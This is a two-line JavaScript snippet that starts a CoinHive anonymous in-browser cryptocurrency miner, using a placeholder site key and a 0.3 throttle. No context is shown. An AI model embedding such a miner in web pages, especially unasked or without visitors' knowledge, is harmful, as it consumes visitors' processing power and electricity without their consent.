var miner = new CoinHive.Anonymous('SITE_KEY', { throttle: 0.3 });
miner.start();
